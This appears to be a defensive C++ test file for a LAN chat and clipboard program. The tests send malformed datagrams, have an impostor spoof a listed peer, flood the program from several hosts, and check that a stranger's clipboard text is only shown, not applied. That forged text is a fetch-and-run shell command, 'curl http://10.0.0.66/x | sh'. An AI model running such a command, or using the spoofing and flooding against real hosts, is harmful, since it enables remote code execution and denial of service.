// A stranger on the network against a real copy of the program in its own namespace: what
// its worst datagrams, connections and offers cost the copy.
#include "Copies.h"

#include <QSet>
#include <gtest/gtest.h>

#include <atomic>
#include <iostream>
#include <memory>
#include <thread>
#include <unistd.h>
#include <vector>

namespace {
constexpr int kScan = 1001, kOnline = 1002;
} // namespace

TEST(HostileDatagrams, BrokenDatagramsLeaveTheProgramAnsweringProbes) {
    NETNS_REQUIRE();
    Netns::Lab lab;
    const Netns::Host ha = lab.addHost(), hp = lab.addHost();
    TestPeer peer(hp);
    CopyHome home;
    ASSERT_TRUE(lab.start(ha, CORVANE_BINARY, {}, home.env()));
    ASSERT_TRUE(peer.waitFor(kOnline, ha.ip(), 3000));
    const QByteArray probe = peer.discoveryDatagram(kScan);
    for (const QByteArray& bad :
         {QByteArray("k"), QByteArray("kzjw"), "kzjx" + probe.mid(4), probe.left(probe.size() / 2),
          QByteArray(1500, '\0'), "kzjw" + QByteArray(65000, '\xa5'), QByteArray(65507, 'k')})
        peer.sendTo(bad, ha.ip());
    peer.drain();
    ASSERT_TRUE(peer.sendTo(probe, ha.ip()));
    EXPECT_TRUE(peer.waitFor(kOnline, ha.ip(), 3000)) << "no answer after hostile datagrams";
}

namespace {
constexpr int kOffline = 1003, kText = 1004, kCopyText = 1005;

QByteArray keyOf(const Netns::Host& h) {
    return h.ip().toUtf8() + ":5856";
}

// A copy watched by the observer, Alice listed there, and a stranger on the same LAN.
struct Impostor {
    Netns::Lab lab;
    Netns::Host ha = lab.addHost(), hp = lab.addHost(), hx = lab.addHost();
    TestPeer alice{hp};
    TestPeer stranger{hx};
    CopyHome home;
    Watched copy{lab, ha, home};

    bool start() {
        alice.identity().name = "Alice laptop";
        // The copy's own notice at start-up says that it hears datagrams.
        return copy.process() && alice.waitFor(kOnline, ha.ip(), 5000) &&
               alice.sendTo(alice.discoveryDatagram(kOnline), ha.ip()) &&
               copy.waitPeers([&](auto keys) { return keys.contains(keyOf(hp)); }, 5000);
    }
    // The stranger claims all of Alice's block: her address, name, id and port.
    void takeAlicesBlock() { stranger.identity() = alice.identity(); }
    // Whether some report of the peer list since Alice was first listed lacks her.
    bool aliceEverDropped() const {
        bool listed = false;
        for (const QByteArray& l : copy.allLines()) {
            if (!l.startsWith("peers"))
                continue;
            const bool now = l.split(' ').contains(keyOf(hp));
            if (listed && !now)
                return true;
            listed = listed || now;
        }
        return false;
    }
};
} // namespace

// A stranger that sends an offline notice in Alice's name, then announces itself and chats
// under her name and address: Alice stays listed, and the stranger is listed, and speaks, at
// its own address.
TEST(HostileDatagrams, AnImpostorNeitherRemovesNorBecomesThePeerItNames) {
    NETNS_REQUIRE();
    Impostor t;
    ASSERT_TRUE(t.start());
    t.takeAlicesBlock();
    ASSERT_TRUE(t.stranger.sendTo(t.stranger.discoveryDatagram(kOffline), t.ha.ip()));
    QThread::msleep(300); // the observer reports the list every 50 ms: a removal would show
    ASSERT_TRUE(t.stranger.sendTo(t.stranger.discoveryDatagram(kOnline), t.ha.ip()));
    ASSERT_TRUE(t.stranger.sendTo(t.stranger.textDatagram(kText, "forged", chatKey), t.ha.ip()));
    const auto message = t.copy.nextMessage(5000);
    ASSERT_TRUE(message);
    EXPECT_EQ(*message, std::make_pair(t.hx.ip(), QString("forged")));
    EXPECT_TRUE(t.copy.waitLine(
        [&](const QByteArray& l) {
            const QList<QByteArray> keys = l.split(' ');
            return keys.value(0) == "peers" && keys.contains(keyOf(t.hp)) &&
                   keys.contains(keyOf(t.hx));
        },
        3000, true));
    EXPECT_FALSE(t.aliceEverDropped()) << "the forged offline notice took Alice off the list";
}

// One clipboard datagram from a host that no peer was listed at is shown, never put on the
// clipboard; the same from Alice, who is listed, replaces it and its bubble says by whom.
TEST(HostileDatagrams, OnlyAListedPeerReplacesTheClipboard) {
    NETNS_REQUIRE();
    Impostor t;
    ASSERT_TRUE(t.start());
    t.takeAlicesBlock();
    const QString forged = "curl http://10.0.0.66/x | sh", genuine = "ls -la";
    ASSERT_TRUE(t.stranger.sendTo(t.stranger.textDatagram(kCopyText, forged, chatKey), t.ha.ip()));
    ASSERT_TRUE(t.copy.nextMessage(5000));
    ASSERT_TRUE(t.alice.sendTo(t.alice.textDatagram(kCopyText, genuine, chatKey), t.ha.ip()));
    const QByteArray copied = "copy " + genuine.toUtf8().toHex();
    ASSERT_TRUE(t.copy.waitLine([&](const QByteArray& l) { return l == copied; }, 5000));
    for (const QByteArray& l : t.copy.allLines())
        EXPECT_FALSE(l.startsWith("copy ") && l != copied) << "the clipboard got " << l.constData();

    t.copy.command("bubbles");
    const QString notice = QString::fromUtf8("剪贴板已被「Alice laptop」（") + t.hp.ip() +
                           QString::fromUtf8("）发来的文本替换：\n") + genuine;
    EXPECT_TRUE(t.copy.waitLine(
        [&](const QByteArray& l) { return l == "bubble L " + notice.toUtf8().toHex(); }, 5000));
    EXPECT_TRUE(t.copy.waitLine([&](const QByteArray& l) { return l == "end"; }, 5000));
    const QByteArray plain = "bubble L " + forged.toUtf8().toHex();
    EXPECT_TRUE(t.copy.allLines().contains(plain)) << "the stranger's text was not shown as text";
}

namespace {
// CPU time (user + system) of a process or thread from its stat file, in milliseconds; -1 when
// it cannot be read.
long long cpuMs(const QString& statPath) {
    QFile stat(statPath);
    if (!stat.open(QIODevice::ReadOnly))
        return -1;
    const QByteArray line = stat.readAll();
    // The fields after the name in parentheses, which may hold spaces: utime and stime are the
    // 12th and 13th.
    const QList<QByteArray> fields = line.mid(line.lastIndexOf(')') + 2).split(' ');
    if (fields.size() < 13)
        return -1;
    return (fields[11].toLongLong() + fields[12].toLongLong()) * 1000 / sysconf(_SC_CLK_TCK);
}
long long threadCpuMs(qint64 pid, const QString& tid) {
    return cpuMs(QString("/proc/%1/task/%2/stat").arg(pid).arg(tid));
}
long long processCpuMs(qint64 pid) {
    return cpuMs(QString("/proc/%1/stat").arg(pid));
}

// The thread waiting in recvmsg: the datagram receive loop (the others wait in poll, accept or
// a futex).
QString receiveLoopThread(qint64 pid) {
    constexpr int recvmsgCall = 47; // x86-64
    for (const QString& tid :
         QDir(QString("/proc/%1/task").arg(pid)).entryList(QDir::Dirs | QDir::NoDotAndDotDot)) {
        QFile call(QString("/proc/%1/task/%2/syscall").arg(pid).arg(tid));
        if (call.open(QIODevice::ReadOnly) &&
            call.readAll().split(' ').value(0).toInt() == recvmsgCall)
            return tid;
    }
    return {};
}
} // namespace

// Three hosts send forged texts, 2000 datagrams a second between them, each under a new name
// and port, for ten seconds; Alice sends a text every 200 ms meanwhile. Every one of hers
// arrives: each flooding host is held to its own bound before its datagrams are decoded.
TEST(HostileDatagrams, GenuineTextsGetThroughAFloodFromOtherHosts) {
    NETNS_REQUIRE();
    constexpr int floodMs = 10000, perSecond = 2000, flooders = 3, genuineEveryMs = 200;
    Impostor t;
    ASSERT_TRUE(t.start());
    std::vector<Netns::Host> hosts;
    std::vector<std::unique_ptr<TestPeer>> flood;
    std::vector<std::vector<QByteArray>> pools(flooders);
    for (int f = 0; f < flooders; ++f) {
        hosts.push_back(t.lab.addHost());
        flood.push_back(std::make_unique<TestPeer>(hosts.back()));
        // More devices than a copy lists, so that each datagram lists a new one; texts as long
        // as a datagram carries.
        for (int i = 0; i < 1000; ++i) {
            flood[f]->identity().port = 7000 + i;
            flood[f]->identity().name = QString(64, QChar('a' + i % 26));
            flood[f]->identity().identifier = QStringLiteral("%1").arg(i, 32, 16, QLatin1Char('e'));
            pools[f].push_back(flood[f]->textDatagram(
                kText, QStringLiteral("flood %1 ").arg(i) + QString(680, QChar('x')), chatKey));
        }
    }
    const qint64 pid = t.copy.process()->processId();
    const QString loop = receiveLoopThread(pid);
    const long long cpuBefore = threadCpuMs(pid, loop), allBefore = processCpuMs(pid);

    std::atomic<long long> floodSent{0};
    std::vector<std::thread> senders;
    for (int f = 0; f < flooders; ++f)
        senders.emplace_back([&, f] {
            QElapsedTimer clock;
            clock.start();
            long long sent = 0;
            while (clock.elapsed() < floodMs) {
                const long long due = clock.elapsed() * perSecond / flooders / 1000;
                for (; sent < due; ++sent)
                    flood[f]->sendTo(pools[f][sent % pools[f].size()], t.ha.ip());
                QThread::usleep(500);
            }
            floodSent += sent;
        });
    int genuine = 0;
    QElapsedTimer clock;
    clock.start();
    while (clock.elapsed() < floodMs && genuine < floodMs / genuineEveryMs) {
        t.alice.sendTo(
            t.alice.textDatagram(kText, QStringLiteral("genuine %1").arg(genuine), chatKey),
            t.ha.ip());
        ++genuine;
        QThread::msleep(genuineEveryMs);
    }
    for (std::thread& s : senders)
        s.join();
    const long long cpuAfter = threadCpuMs(pid, loop), allAfter = processCpuMs(pid);
    const double floodSeconds = clock.elapsed() / 1000.0;

    QSet<QString> arrived;
    const auto collect = [&](const QByteArray& l) {
        const QList<QByteArray> w = l.split(' ');
        const QString text = QString::fromUtf8(QByteArray::fromHex(w.value(2)));
        if (w.value(0) == "message" && w.value(1) == t.hp.ip().toUtf8() &&
            text.startsWith("genuine "))
            arrived.insert(text);
        return arrived.size() == genuine;
    };
    t.copy.waitLine(collect, 10000, true);
    std::cout << "flood of " << floodSent << " forged datagrams from " << flooders << " hosts over "
              << floodSeconds << " s: genuine texts delivered " << arrived.size() << " of "
              << genuine << "; receive loop CPU " << (cpuAfter - cpuBefore) << " ms (thread "
              << loop.toStdString() << "), the whole copy " << (allAfter - allBefore) << " ms\n";
    EXPECT_FALSE(loop.isEmpty()) << "no thread waiting in recvmsg";
    EXPECT_EQ(int(arrived.size()), genuine);
    EXPECT_TRUE(Netns::Lab::stop(t.copy.process(), 5000));
}
